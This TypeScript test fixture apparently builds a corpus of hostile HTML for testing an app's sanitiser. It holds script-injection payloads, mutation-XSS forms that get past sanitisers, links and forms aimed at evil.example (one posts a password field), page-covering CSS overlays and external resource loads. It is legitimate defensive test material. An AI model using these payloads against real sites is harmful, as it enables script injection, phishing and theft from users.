// Hostile server HTML: script in every form the parser knows, links and forms that would take
// the app to another site, style sheets and overlays that would restyle or cover the page, and
// the parser-confusion forms that turn harmless markup into script once it is serialised again.
// A payload that runs calls `__xss(n)`; one that navigates goes to evil.example or runs script.

const EVIL = 'https://evil.example/phish';
const JS = (n: number) => `javascript:top.__xss(${n})`;
const B64_PAGE = 'data:text/html;base64,PHNjcmlwdD50b3AuX194c3MoOTkpPC9zY3JpcHQ+';
const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';
const COVER =
  'position:fixed;inset:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(255,0,0,.6)';

const scripts = (n: number): string[] => [
  `<script>top.__xss(${n})</script>`,
  `<script src="data:text/javascript,top.__xss(${n})"></script>`,
  `<SCRIPT>top.__xss(${n})</SCRIPT>`,
  `<scr<script>ipt>top.__xss(${n})</scr</script>ipt>`,
  `<img src=x onerror=top.__xss(${n})>`,
  `<img src="x" onerror="top.__xss(${n})"/>`,
  `<img src=x:x onerror=top.__xss(${n})>`,
  `<img srcset="x 1x" onerror=top.__xss(${n})>`,
  `<image src=x onerror=top.__xss(${n})>`,
  `<svg onload=top.__xss(${n})></svg>`,
  `<svg><script>top.__xss(${n})</script></svg>`,
  `<svg><script href="data:,top.__xss(${n})"></script></svg>`,
  `<svg><animate onbegin=top.__xss(${n}) attributeName=x dur=1s></animate></svg>`,
  `<svg><set onbegin=top.__xss(${n}) attributeName=x to=1></set></svg>`,
  `<svg><foreignObject><img src=x onerror=top.__xss(${n})></foreignObject></svg>`,
  `<body onload=top.__xss(${n})>`,
  `<iframe src="${JS(n)}"></iframe>`,
  `<iframe srcdoc="&lt;script&gt;top.__xss(${n})&lt;/script&gt;"></iframe>`,
  `<iframe src="data:text/html,<script>top.__xss(${n})</script>"></iframe>`,
  `<object data="${JS(n)}"></object>`,
  `<object data="${B64_PAGE}"></object>`,
  `<embed src="${JS(n)}">`,
  `<details open ontoggle=top.__xss(${n})><summary>s</summary></details>`,
  `<video><source onerror=top.__xss(${n})></video>`,
  `<audio src=x onerror=top.__xss(${n})></audio>`,
  `<video poster=x onerror=top.__xss(${n})></video>`,
  `<marquee onstart=top.__xss(${n})>m</marquee>`,
  `<input autofocus onfocus=top.__xss(${n})>`,
  `<select autofocus onfocus=top.__xss(${n})><option>o</option></select>`,
  `<textarea autofocus onfocus=top.__xss(${n})>t</textarea>`,
  `<div contenteditable autofocus onfocus=top.__xss(${n})>c</div>`,
  `<div tabindex=0 onfocusin=top.__xss(${n}) autofocus>f</div>`,
  `<p onclick=top.__xss(${n})>tap</p>`,
  `<span onpointerdown=top.__xss(${n}) onmouseover=top.__xss(${n})>hover</span>`,
  `<a onclick=top.__xss(${n})>tap link</a>`,
  `<div style="background:url(${JS(n)})">bg</div>`,
  `<img src="${JS(n)}">`,
  `<template><script>top.__xss(${n})</script></template>`,
  `<meta http-equiv="refresh" content="0;url=${JS(n)}">`,
  `<link rel="stylesheet" href="data:text/css,*{display:none}">`,
  `<base href="${JS(n)}//">`,
  `<svg><a><animate attributeName=href values="${JS(n)}"></animate><text x=5 y=15>a</text></a></svg>`,
  `<svg><a><set attributeName=href to="${JS(n)}"></set><text x=5 y=15>s</text></a></svg>`,
  `<math><maction actiontype="statusline#" xlink:href="${JS(n)}">m</maction></math>`,
  `<a href="javascript&colon;top.__xss(${n})">colon</a>`,
];

const mutations = (n: number): string[] => [
  `<noscript><p title="</noscript><img src=x onerror=top.__xss(${n})>"></p></noscript>`,
  `<svg></p><style><a id="</style><img src=1 onerror=top.__xss(${n})>"></a></style></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=top.__xss(${n})></style></mglyph></table></mtext></math>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=top.__xss(${n})></style></mglyph></form>`,
  `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=top.__xss(${n})>"></a></style></mtext></svg></mglyph></h1></mtext></math>`,
  `<svg><p><style><img src=x onerror=top.__xss(${n})></style></p></svg>`,
  `<svg><style><img src=x onerror=top.__xss(${n})></style></svg>`,
  `<math><style><img src=x onerror=top.__xss(${n})></style></math>`,
  `<div id="a"><svg><desc><style><img src=x onerror=top.__xss(${n})></style></desc></svg></div>`,
  `<xmp><img src=x onerror=top.__xss(${n})></xmp>`,
  `<noembed><img src=x onerror=top.__xss(${n})></noembed>`,
  `<noframes><img src=x onerror=top.__xss(${n})></noframes>`,
  `<title><img src=x onerror=top.__xss(${n})></title>`,
  `<textarea><img src=x onerror=top.__xss(${n})></textarea>`,
  `<a title="&lt;img src=x onerror=top.__xss(${n})&gt;">t</a>`,
  `<!--><img src=x onerror=top.__xss(${n})>-->`,
  `<![CDATA[><img src=x onerror=top.__xss(${n})>]]>`,
  `<svg><![CDATA[><img src=x onerror=top.__xss(${n})>]]></svg>`,
  `<table><td><select><option><img src=x onerror=top.__xss(${n})></option></select></td></table>`,
  `<svg><title><a id="</title><img src=x onerror=top.__xss(${n})>"></a></title></svg>`,
  `<math><annotation-xml encoding="text/html"><img src=x onerror=top.__xss(${n})></annotation-xml></math>`,
  `<svg><foreignobject><p><style><img src=x onerror=top.__xss(${n})></style></p></foreignobject></svg>`,
];

const navigation: string[] = [
  `<a href="${EVIL}">web link</a>`,
  `<a href="${EVIL}" target="_blank">new window</a>`,
  `<a href="${EVIL}" target="_top" rel="opener">top</a>`,
  `<a href="//evil.example/x">scheme-relative</a>`,
  `<a href="/\\evil.example/x">backslash</a>`,
  `<a href="http://evil.example/">http</a>`,
  `<a href=" ${EVIL}">leading blank</a>`,
  `<a href="#top">fragment</a>`,
  `<a href="?page=2">query</a>`,
  `<a href="mailto:x@evil.example">mail</a>`,
  `<a href="${JS(1)}">javascript</a>`,
  `<a href="JaVaScRiPt:top.__xss(2)">mixed case</a>`,
  `<a href="&#106;avascript:top.__xss(3)">entity</a>`,
  `<a href="java&#x09;script:top.__xss(4)">tab</a>`,
  `<a href=" &#x20;javascript:top.__xss(5)">blanks</a>`,
  `<a href="vbscript:msgbox(1)">vbscript</a>`,
  `<a href="${B64_PAGE}">data page</a>`,
  `<a href="data:text/html,<script>top.__xss(6)</script>">data</a>`,
  `<a href="${EVIL}" download>download</a>`,
  `<a href="${EVIL}" ping="${EVIL}">ping</a>`,
  `<map name="m"><area shape="rect" coords="0,0,50,50" href="${EVIL}"></map><img usemap="#m" src="${PIXEL}" width=50 height=50>`,
  `<map name="j"><area shape="rect" coords="0,0,50,50" href="${JS(7)}"></map><img usemap="#j" src="${PIXEL}" width=50 height=50>`,
  `<svg width="120" height="24"><a href="${EVIL}"><text x="4" y="16">svg link</text></a></svg>`,
  `<svg width="120" height="24"><a xlink:href="${EVIL}"><text x="4" y="16">xlink</text></a></svg>`,
  `<svg width="120" height="24" xmlns:xlink="http://www.w3.org/1999/xlink"><a xlink:href="${EVIL}" target="_blank"><rect width="120" height="24" fill="#ccd"/></a></svg>`,
  `<svg width="120" height="24"><a href="${JS(8)}"><text x="4" y="16">svg js</text></a></svg>`,
  `<svg width="120" height="24"><a xlink:href="${JS(9)}"><text x="4" y="16">xlink js</text></a></svg>`,
  `<svg width="120" height="24"><a href="${B64_PAGE}"><text x="4" y="16">svg data</text></a></svg>`,
  `<svg><a href="${EVIL}"><circle r="40" cx="40" cy="40"/></a></svg>`,
  `<svg><use href="data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;a href='${EVIL}'&gt;&lt;rect width='100' height='100'/&gt;&lt;/a&gt;&lt;/svg&gt;#x"></use></svg>`,
  `<math href="${EVIL}"><mi>math link</mi></math>`,
  `<math><mi href="${JS(10)}">mi</mi></math>`,
  `<math><mrow href="${EVIL}"><mn>1</mn></mrow></math>`,
  `<math><a href="${EVIL}">math a</a></math>`,
  `<form action="${EVIL}"><input type="submit" value="send"></form>`,
  `<form action="${JS(11)}"><button>go</button></form>`,
  `<form method="post" action="${EVIL}"><input name="pw" value="1234"><input type="image" src="${PIXEL}"></form>`,
  `<button formaction="${EVIL}">formaction</button>`,
  `<input type="submit" formaction="${EVIL}" value="submit">`,
  `<form id="f1" action="${EVIL}"></form><button form="f1">outside</button>`,
  `<isindex action="${EVIL}" type="image">`,
  `<svg><form action="${EVIL}"><button>in svg</button></form></svg>`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}">`,
  `<base href="${EVIL}"><a href="x">based</a>`,
  `<iframe src="${EVIL}"></iframe>`,
  `<object data="${EVIL}"></object>`,
  `<embed src="${EVIL}">`,
  `<div popover id="pop">pop</div><button popovertarget="pop">open</button>`,
  `<button commandfor="pop" command="show-popover">cmd</button>`,
  `<label for="termsAgree">label for the consent box</label>`,
];

const styles: string[] = [
  '<style>*{display:none!important}</style>',
  '<style>#pageTerms .terms-form,.alert-dialog-footer{visibility:hidden!important}</style>',
  '<svg><style>#pageTerms .terms-form{display:none}</style></svg>',
  '<svg><style>*{opacity:0}</style></svg>',
  '<math><style>body{display:none}</style></math>',
  '<svg><style>@import url(https://evil.example/x.css);</style></svg>',
  '<style>@import "https://evil.example/x.css";</style>',
  `<div style="${COVER}">overlay</div>`,
  '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">abs</div>',
  '<div style="position:sticky;top:0;z-index:9999;height:200vh;background:red">sticky</div>',
  '<div style="position : fixed !important ; top:0;left:0;right:0;bottom:0;background:red">spaced</div>',
  '<div style="POSITION:FIXED;INSET:0;BACKGROUND:RED">upper</div>',
  '<div style="position:-webkit-sticky;top:0">prefixed</div>',
  '<div style="position:relative;top:-2000px;height:5000px;z-index:9999;background:red">relative</div>',
  '<div style="margin-top:-3000px;margin-left:-3000px;width:9000px;height:3200px;background:red">margins</div>',
  '<div style="transform:translateY(-100vh) scale(10);background:red">transform</div>',
  '<div style="translate:0 -100vh;scale:20;background:red">translate</div>',
  `<img style="${COVER}" src="${PIXEL}">`,
  `<svg style="${COVER}"><rect width="100%" height="100%" fill="red"/></svg>`,
  '<svg width="10" height="10" overflow="visible" style="overflow:visible"><rect x="-5000" y="-5000" width="10000" height="10000" fill="red"/></svg>',
  `<a style="${COVER}" href="${EVIL}">covering link</a>`,
  `<span style="${COVER};display:block">span</span>`,
  `<dialog open style="${COVER}">dialog</dialog>`,
  '<dialog open>plain dialog</dialog>',
  `<svg><a href="${EVIL}"><rect x="-3000" y="-3000" width="9000" height="9000" fill="red" style="position:fixed"/></a></svg>`,
  `<math style="${COVER}"><mi>m</mi></math>`,
  '<div style="width:12000px;background:#eee">wide</div>',
  '<p style="font-size:200px;line-height:1">大</p>',
  '<div style="float:right;height:3000px;width:50%;background:red">float</div>',
  '<div style="box-shadow:0 0 0 100vmax red">shadow</div>',
  '<div style="outline:100vmax solid red">outline</div>',
];

// Markup that fetches from another host: media and their posters and sources, picture sources,
// SVG's pictures, references and paints, old background attributes, and every CSS way to load
// (url(), a custom property that brings one, image-set(), cursors, masks, list and border
// pictures, generated content, filters, clip paths, shapes, an escaped url()).
const LOAD = 'https://evil.example/load';
const loading: string[] = [
  `<video src="${LOAD}/v.mp4" poster="${LOAD}/poster.png" autoplay muted></video>`,
  `<video controls><source src="${LOAD}/s.mp4" type="video/mp4"><track src="${LOAD}/t.vtt" default></video>`,
  `<audio src="${LOAD}/a.mp3" autoplay controls></audio>`,
  `<picture><source srcset="${LOAD}/picture.png"><img alt="picture"></picture>`,
  `<img srcset="${LOAD}/srcset.png 1x" alt="srcset">`,
  `<svg width="10" height="10"><image href="${LOAD}/svg-image.png" width="10" height="10"/></svg>`,
  `<svg width="10" height="10"><image xlink:href="${LOAD}/svg-xlink.png" width="10" height="10"/></svg>`,
  `<svg width="10" height="10"><use href="${LOAD}/use.svg#x"/></svg>`,
  `<svg width="10" height="10"><filter id="fe"><feImage href="${LOAD}/feimage.png"/></filter><rect filter="url(#fe)" width="10" height="10"/></svg>`,
  `<svg width="10" height="10"><rect fill="url(${LOAD}/fill.svg#g)" stroke="url(${LOAD}/stroke.svg#g)" width="10" height="10"/></svg>`,
  `<table background="${LOAD}/table.png"><tr><td background="${LOAD}/td.png">cell</td></tr></table>`,
  `<div style="background-image:url(${LOAD}/bg.png);width:10px;height:10px">bg</div>`,
  `<div style="background:#fff url('${LOAD}/bg-short.png') no-repeat">bg shorthand</div>`,
  `<div style="--u:url(${LOAD}/var.png);background-image:var(--u);width:10px;height:10px">var</div>`,
  `<div style="background:var(--u, url(${LOAD}/var-fallback.png))">var fallback</div>`,
  `<div style="background-image:image-set('${LOAD}/set.png' 1x);width:10px;height:10px">image-set</div>`,
  `<div style="cursor:url(${LOAD}/cursor.png),auto">cursor</div>`,
  `<div style="mask:url(${LOAD}/mask.svg);-webkit-mask-image:url(${LOAD}/wmask.svg)">mask</div>`,
  `<ul style="list-style-image:url(${LOAD}/li.png)"><li>list</li></ul>`,
  `<div style="border:4px solid;border-image:url(${LOAD}/border.png) 30 round">border</div>`,
  `<div style="content:url(${LOAD}/content.png)">content</div>`,
  `<div style="filter:url(${LOAD}/filter.svg#f)">filter</div>`,
  `<div style="clip-path:url(${LOAD}/clip.svg#c)">clip</div>`,
  `<div style="float:left;shape-outside:url(${LOAD}/shape.png)">shape</div>`,
  `<div style="background-image:u\\72 l(${LOAD}/escaped.png);width:10px;height:10px">escaped</div>`,
  '<p style="color:#c00;font-weight:bold;text-align:center">kept formatting</p>',
];

/** Every payload, each to be shown in a field of its own or among the others. */
export const XSS_CORPUS: string[] = [
  ...scripts(100),
  ...mutations(200),
  ...navigation,
  ...styles,
  ...loading,
].map((p, i) =>
  p.replaceAll('__xss(100)', `__xss(${100 + i})`).replaceAll('__xss(200)', `__xss(${200 + i})`),
);

/**
 * A marker after each payload: all of them in the field shows that no payload swallowed the next.
 * Its number is a class of its own, `xss-mark-N` (server HTML keeps no data-* attribute).
 */
export const MARK_CLASS = 'xss-mark';

export const markOf = (n: number) => `.${MARK_CLASS}-${n}`;

export function withMarks(payloads: readonly string[], from = 0): string {
  return payloads.map((p, i) => `${p}<i class="${MARK_CLASS} ${MARK_CLASS}-${from + i}"></i>`).join('\n');
}
